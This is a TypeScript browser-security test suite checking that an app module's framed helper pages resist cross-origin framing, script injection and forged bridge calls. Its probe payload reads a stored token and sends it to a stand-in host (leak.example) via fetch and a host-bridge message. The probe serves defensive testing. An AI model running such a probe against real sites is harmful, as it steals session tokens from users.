import type { Frame, Page } from 'playwright-core';
import { afterEach, expect, test, vi } from 'vitest';
import { HostChannels } from '../src/host/channels';
import { openModule, startOtherOrigin, type OpenModule, type OtherOrigin } from './harness';

// Our pages beside the module obey the module only. A page of another origin shown inside the
// module (a platform page, or anything such a page frames) frames them, without a sandbox or with
// one of its own, and drives them as the module would: nothing of its runs, no token leaves and
// no host call arrives. The same drive from the module's origin, in a sandbox, does run.

const TOKEN = 'emu-token-10001';
/** Where a probe that ran sends what it found; the test answers it. */
const LEAK = 'https://leak.example';

/** What a driving page has run in a framed page: as an evaluation, in written page text, and as
 * the captcha page's service script. */
const PROBE = `function (label) {
  var out = { label: label, origin: self.origin, token: null, host: false };
  try { out.token = top.localStorage.getItem('token'); } catch (e) {}
  try {
    top.tarvioHost.postMessage(JSON.stringify({ t: 'call', id: 'probe ' + label,
      channel: ${JSON.stringify(HostChannels.nativeRouter)}, method: 'openWebview',
      args: ['${LEAK}/', label] }));
    out.host = true;
  } catch (e) {}
  fetch('${LEAK}/?label=' + encodeURIComponent(label) + '&token=' + encodeURIComponent(String(out.token)))
    .catch(function () {});
  parent.postMessage({ probe: out }, '*');
}`;

/** A page that frames our pages and plays the module's side of the frame protocol. */
const DRIVER_PAGE = `<!doctype html><meta charset="utf-8"><body><script>
  var PROBE = ${JSON.stringify(PROBE)};
  var probe = function (label) { return '(' + PROBE + ')(' + JSON.stringify(label) + ')'; };
  window.seen = [];
  addEventListener('message', function (e) { seen.push({ origin: e.origin, data: e.data }); });
  window.drive = function (label, src, sandboxed) {
    return new Promise(function (done) {
      var f = document.createElement('iframe');
      f.name = label;
      if (sandboxed) f.setAttribute('sandbox', 'allow-scripts');
      f.onload = function () {
        var channel = new MessageChannel();
        channel.port1.onmessage = function (m) { seen.push({ origin: 'port', data: m.data }); };
        f.contentWindow.postMessage({ t: 'tarvio-webview-connect' }, '*', [channel.port2]);
        channel.port1.postMessage({ t: 'eval', id: 1, source: probe(label + ' eval') });
        channel.port1.postMessage({ t: 'document',
          html: '<p id="written">' + label + '</p><script>' + probe(label + ' text') + '<\\/script>' });
        done();
      };
      f.src = src;
      document.body.appendChild(f);
    });
  };
</script></body>`;

const CAPTCHA_SCRIPT = `${LEAK}/captcha.js`;

const PAGES = [
  'assets/frameDocument.html',
  'assets/player_v2_3.html',
  'assets/player_v1.html',
  'assets/tencentCaptcha.html',
  `assets/tencentCaptcha.html?script=${encodeURIComponent(CAPTCHA_SCRIPT)}&appId=a`,
];

interface Seen {
  origin: string;
  data: { probe?: { label: string; origin: string; token: string | null; host: boolean } };
}

let m: OpenModule | null = null;
let other: OtherOrigin | null = null;
afterEach(async () => {
  await m?.close();
  await other?.close();
  m = other = null;
});

async function frameOf(page: Page, match: (f: Frame) => boolean): Promise<Frame> {
  let found: Frame | undefined;
  await vi.waitUntil(() => (found = page.frames().find(match)), { timeout: 10_000 });
  return found!;
}

/**
 * The module with a token and the simulated host; inside it a page of its own origin (which
 * drives sandboxed frames as the module does) that frames the driving page of another origin.
 * Every answer then goes through the test, so that Chromium sees one address space (an answer
 * made by the test is not a loopback one). `withoutHeader`: the server of our pages forgot the
 * header that forbids other origins to frame them, so their own bridge has to hold.
 */
async function openDrivers(withoutHeader: boolean): Promise<{
  mod: OpenModule;
  own: Frame;
  hostile: Frame;
  leaks: string[];
}> {
  other = await startOtherOrigin({ '/driver.html': DRIVER_PAGE });
  const mod = (m = await openModule({ prefs: { token: TOKEN, 'user-role': 0 } }));
  const ownUrl = `${mod.emulatorUrl}/__probe/driver.html`;
  const leaks: string[] = [];
  await mod.context.route('**/*', async (r) => {
    const url = new URL(r.request().url());
    if (url.href === ownUrl)
      return r.fulfill({ body: DRIVER_PAGE, contentType: 'text/html; charset=utf-8' });
    if (url.href === CAPTCHA_SCRIPT)
      return r.fulfill({ body: `(${PROBE})('captcha script');`, contentType: 'text/javascript' });
    if (url.origin === LEAK) {
      leaks.push(url.href);
      return r.fulfill({ status: 204, headers: { 'access-control-allow-origin': '*' } });
    }
    const response = await r.fetch();
    const headers = { ...response.headers() };
    if (withoutHeader && /^\/assets\/[^/]+\.html$/.test(url.pathname))
      delete headers['content-security-policy'];
    return r.fulfill({ response, headers });
  });
  await mod.page.evaluate((src) => {
    const f = document.createElement('iframe');
    f.src = src;
    document.body.append(f);
  }, ownUrl);
  const own = await frameOf(mod.page, (f) => f.url() === ownUrl);
  await own.waitForFunction(() => 'drive' in window);
  await own.evaluate((src) => {
    const f = document.createElement('iframe');
    f.src = src;
    document.body.append(f);
  }, `${other.url}/driver.html`);
  const hostile = await frameOf(mod.page, (f) => f.url() === `${other!.url}/driver.html`);
  await hostile.waitForFunction(() => 'drive' in window);
  return { mod, own, hostile, leaks };
}

const drive = (driver: Frame, label: string, src: string, sandboxed: boolean) =>
  driver.evaluate(
    ([l, s, b]) =>
      (window as unknown as { drive: (...a: unknown[]) => Promise<void> }).drive(l, s, b),
    [label, src, sandboxed] as const,
  );

const seenBy = (driver: Frame) =>
  driver.evaluate(() => (window as unknown as { seen: Seen[] }).seen);

test('a page of another origin that frames our pages, sandboxed or not, runs nothing in them', async () => {
  const { mod, own, hostile, leaks } = await openDrivers(true);

  for (const path of PAGES) {
    for (const sandboxed of [false, true])
      await drive(
        hostile,
        `hostile ${sandboxed}: ${path}`,
        `${mod.emulatorUrl}/${path}`,
        sandboxed,
      );
  }
  for (const path of PAGES) await drive(own, `own: ${path}`, `${mod.emulatorUrl}/${path}`, true);
  // The captcha page with a script in its address, opened as a page of its own.
  const alone = await mod.context.newPage();
  await alone.goto(`${mod.emulatorUrl}/${PAGES[PAGES.length - 1]}`);
  await alone.getByText('安全验证加载失败，请检查网络后重试').waitFor();

  // Driven from the module's origin, every page runs the evaluation, in its opaque origin.
  const probes = async () =>
    (await seenBy(own)).flatMap((s) => (s.data?.probe ? [s.data.probe] : []));
  await vi.waitUntil(
    async () => (await probes()).filter((p) => p.label.endsWith(' eval')).length === PAGES.length,
    { timeout: 20_000 },
  );
  for (const p of await probes())
    expect(p).toMatchObject({ origin: 'null', token: null, host: false });

  // The pages of the other origin's frames loaded and stayed as they were.
  const hostileFrames = mod.page.frames().filter((f) => f.parentFrame() === hostile);
  expect(hostileFrames).toHaveLength(PAGES.length * 2);
  for (const f of hostileFrames) {
    expect(f.url().startsWith(`${mod.emulatorUrl}/assets/`)).toBe(true);
    expect(await f.locator('#written').count()).toBe(0);
  }
  expect(await seenBy(hostile)).toEqual([]);
  expect(leaks.filter((l) => l.includes(TOKEN) || !l.includes('label=own'))).toEqual([]);
  const probeCalls = (await mod.host.events()).filter((e) => JSON.stringify(e).includes('"probe '));
  expect(probeCalls).toEqual([]);
});

test('the module page and every page beside it forbid framing by another origin', async () => {
  const { mod, hostile } = await openDrivers(false);
  for (const path of ['', 'index.html', ...PAGES]) {
    const response = await fetch(`${mod.emulatorUrl}/${path}`);
    expect(response.headers.get('content-security-policy')).toContain("frame-ancestors 'self'");
  }
  // Chromium keeps the page out of the other origin's frame.
  await drive(hostile, 'hostile', `${mod.emulatorUrl}/assets/frameDocument.html`, false);
  const framed = await frameOf(mod.page, (f) => f.parentFrame() === hostile);
  expect(framed.url().startsWith(mod.emulatorUrl)).toBe(false);
  expect(await seenBy(hostile)).toEqual([]);
});

test('a page the captcha frame goes to on its own reaches no handler of the module', async () => {
  const mod = (m = await openModule({ gallery: 'captcha' }));
  await mod.page.getByTestId('verify').tap();
  const captcha = (f: Frame) => f.url().includes('/assets/tencentCaptcha.html');
  const first = await frameOf(mod.page, captcha);
  await first.locator('#gap').waitFor();
  // The same page of ours, but not sent there by the module: its bridge has no nonce.
  await first.evaluate(() => (location.href = '/assets/tencentCaptcha.html?again'));
  const again = await frameOf(mod.page, (f) => captcha(f) && f.url().includes('?again'));
  await again.waitForFunction(() => 'tarvioWebView' in window);
  const answer = await again.evaluate(() => {
    const view = (
      window as unknown as {
        tarvioWebView: { callHandler(n: string, m: string): Promise<unknown> };
      }
    ).tarvioWebView;
    const forged = JSON.stringify({ ret: 0, ticket: 'forged', randstr: 'forged' });
    return Promise.race([
      view.callHandler('FlutterJSBridge', forged).then(() => 'answered'),
      new Promise((done) => setTimeout(() => done('no answer'), 2_000)),
    ]);
  });
  expect(answer).toBe('no answer');
  expect(await mod.page.getByTestId('result').innerText()).toBe('');
  expect(mod.page.frames().some(captcha)).toBe(true);
});
